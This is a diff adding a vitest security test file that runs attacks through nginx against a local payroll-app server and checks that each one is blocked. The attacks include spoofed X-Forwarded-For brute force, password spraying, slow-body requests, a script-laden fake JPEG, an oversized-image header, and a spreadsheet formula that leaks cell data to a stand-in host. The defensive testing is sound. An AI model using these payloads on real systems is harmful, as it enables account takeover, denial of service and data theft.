@@ -1,0 +1,238 @@
+import { request } from 'node:http';
+import { connect } from 'node:net';
+import { parse } from 'csv-parse/sync';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { addLedgerEntry, createUser, setPassword } from '../admin/adminActions';
+import { exportPayroll } from '../admin/payrollExport';
+import { demoPhotoJpeg } from '../seed/demoPhoto';
+import { startNginxProxy, type NginxProxy } from '../testing/nginxProxy';
+import { photoUploadBody } from '../testing/photoUploadBody';
+import { PASSWORD, startFixture, type Fixture } from '../testing/testServer';
+
+// The server behind real nginx trusting that one hop, as the README deploys it.
+let f: Fixture;
+let proxy: NginxProxy;
+let direct: number;
+beforeAll(async () => {
+  f = await startFixture({
+    env: {
+      TRUST_PROXY: '1',
+      LOGIN_ATTEMPTS_PER_MINUTE: '3',
+      LOGIN_ATTEMPTS_PER_ADDRESS_PER_MINUTE: '10',
+      REQUEST_TIMEOUT_SECONDS: '2',
+    },
+  });
+  await f.app.listen({ port: 0, host: '127.0.0.1' });
+  direct = (f.app.server.address() as { port: number }).port;
+  proxy = await startNginxProxy(`127.0.0.1:${direct}`);
+});
+afterAll(async () => {
+  await proxy?.stop();
+  await f?.close();
+});
+
+/** One request through nginx from the loopback address `from` (each address is a client). */
+function send(
+  from: string,
+  method: string,
+  path: string,
+  options: { headers?: Record<string, string>; body?: Buffer | string } = {},
+) {
+  return new Promise<string>((resolve, reject) => {
+    const sent = request(
+      `${proxy.origin}${path}`,
+      { method, localAddress: from, headers: options.headers, agent: false },
+      (reply) => {
+        let text = '';
+        reply.on('data', (chunk: Buffer) => (text += chunk.toString()));
+        reply.on('end', () => {
+          const message = (() => {
+            try {
+              return (JSON.parse(text) as { message?: string }).message ?? '';
+            } catch {
+              return '';
+            }
+          })();
+          resolve(`${reply.statusCode} ${message}`.trim());
+        });
+      },
+    );
+    sent.on('error', reject);
+    sent.end(options.body);
+  });
+}
+
+const json = { 'content-type': 'application/json' };
+const signIn = (from: string, username: string, password: string, extra = {}) =>
+  send(from, 'POST', '/api/login', {
+    headers: { ...json, ...extra },
+    body: JSON.stringify({ username, password, device_id: `dev-${username}` }),
+  });
+
+const photoUpload = (token: string, photo: Buffer) => {
+  const { body, contentType } = photoUploadBody(photo);
+  return send('127.0.0.1', 'POST', '/api/user/avatar', {
+    headers: { authorization: `Bearer ${token}`, 'content-type': contentType },
+    body,
+  });
+};
+
+const last = async (attempts: (() => Promise<string>)[]) => {
+  let outcome = '';
+  for (const attempt of attempts) outcome = await attempt();
+  return outcome;
+};
+
+/**
+ * A sign-in sent straight to the server one byte every 200 ms (nginx would hold it back until
+ * the body is whole); what the server answered, and whether it cut the body off.
+ */
+const trickledSignIn = () =>
+  new Promise<string>((resolve) => {
+    const body = JSON.stringify({ username: 'ana', password: 'x'.repeat(60), device_id: 'd' });
+    const socket = connect(direct, '127.0.0.1');
+    let reply = '';
+    let sent = 0;
+    const timer = setInterval(() => sent < body.length && socket.write(body[sent++]), 200);
+    socket.write(
+      `POST /api/login HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n` +
+        `Content-Length: ${body.length}\r\n\r\n`,
+    );
+    socket.on('data', (chunk) => (reply += chunk.toString()));
+    socket.on('error', () => undefined);
+    socket.on('close', () => {
+      clearInterval(timer);
+      const status = /^HTTP\/1\.1 (\d+)/.exec(reply)?.[1] ?? 'no reply';
+      resolve(`${status} ${sent < body.length ? 'cut off mid-body' : 'after the whole body'}`);
+    });
+  });
+
+const loggedOutToken = async () => {
+  const signedIn = await f.app.inject({
+    method: 'POST',
+    url: '/api/login',
+    remoteAddress: '127.0.0.9',
+    payload: { username: 'marta', password: PASSWORD, device_id: 'dev-marta' },
+  });
+  const { token } = signedIn.json<{ token: string }>();
+  await send('127.0.0.1', 'POST', '/api/logout', { headers: { authorization: `Bearer ${token}` } });
+  return token;
+};
+
+const formulaName = '=HYPERLINK("http://x.test/?leak="&A1,"pay")';
+
+// Each row is one attack and what must come of it; rows run in order on one server.
+const attacks: { route: string; attack: string; run: () => Promise<string>; outcome: string }[] = [
+  {
+    route: 'POST /login',
+    attack: 'wrong passwords for one name, each with another made-up X-Forwarded-For',
+    run: () =>
+      last(
+        Array.from(
+          { length: 4 },
+          (_, n) => () =>
+            signIn('127.0.0.2', 'marta', 'wrong-password', {
+              'x-forwarded-for': `203.0.113.${n + 1}`,
+            }),
+        ),
+      ),
+    outcome: '429 err_too_many_attempts',
+  },
+  {
+    route: 'POST /login',
+    attack: 'the same name from another real client meanwhile',
+    run: () => signIn('127.0.0.3', 'marta', PASSWORD),
+    outcome: '200',
+  },
+  {
+    route: 'POST /login',
+    attack: 'one password sprayed over many names from one address',
+    run: () =>
+      last(
+        Array.from({ length: 11 }, (_, n) => () => signIn('127.0.0.4', `user${n}`, 'Winter2025!')),
+      ),
+    outcome: '429 err_too_many_attempts',
+  },
+  {
+    route: 'POST /login',
+    attack: 'a body trickled byte by byte, straight to the server',
+    run: trickledSignIn,
+    outcome: '408 cut off mid-body',
+  },
+  {
+    route: 'POST /user/avatar',
+    attack: 'HTML between the JPEG start and end markers',
+    run: () =>
+      photoUpload(
+        f.tokens.worker,
+        Buffer.concat([
+          Buffer.from([0xff, 0xd8, 0xff]),
+          Buffer.from('<html><script>alert(1)</script></html>'),
+          Buffer.from([0xff, 0xd9]),
+        ]),
+      ),
+    outcome: '415 err_avatar_failed',
+  },
+  {
+    route: 'POST /user/avatar',
+    attack: 'a JPEG whose header claims 65500 by 65500 pixels',
+    run: () => {
+      const photo = demoPhotoJpeg();
+      const frame = photo.indexOf(Buffer.from([0xff, 0xc0]));
+      photo.writeUInt16BE(65500, frame + 5);
+      photo.writeUInt16BE(65500, frame + 7);
+      return photoUpload(f.tokens.worker, photo);
+    },
+    outcome: '415 err_avatar_failed',
+  },
+  {
+    route: 'GET /zones/current',
+    attack: 'a token signed out with POST /logout',
+    run: async () =>
+      send('127.0.0.1', 'GET', '/api/zones/current', {
+        headers: { authorization: `Bearer ${await loggedOutToken()}` },
+      }),
+    outcome: '401 err_unauthorized',
+  },
+  {
+    route: 'GET /zones/current',
+    attack: 'a token from before a password change',
+    run: async () => {
+      await setPassword(f.database.db, 'ana', 'a-new-password-2');
+      return send('127.0.0.1', 'GET', '/api/zones/current', {
+        headers: { authorization: `Bearer ${f.tokens.worker}` },
+      });
+    },
+    outcome: '401 err_unauthorized',
+  },
+  {
+    route: 'payroll:export',
+    attack: 'a worker named as a spreadsheet formula',
+    run: async () => {
+      const db = f.database.db;
+      await createUser(db, {
+        username: 'mallory',
+        password: PASSWORD,
+        name: formulaName,
+        role: 'worker',
+      });
+      await addLedgerEntry(db, {
+        username: 'mallory',
+        type: 'payment',
+        amount: 1,
+        note: '@SUM(1)',
+        at: new Date('2025-03-04T10:00:00Z'),
+      });
+      const { ledger } = await exportPayroll(db, '2025-03', f.config.timeZone);
+      const [row] = parse(ledger, { columns: true }) as Record<string, string>[];
+      return `cells ${row.worker_name} ${row.note}`;
+    },
+    outcome: `cells '${formulaName} '@SUM(1)`,
+  },
+];
+
+describe('attacks, behind nginx', () => {
+  it.each(attacks)('$route: $attack → $outcome', async ({ run, outcome }) => {
+    expect(await run()).toBe(outcome);
+  });
+});
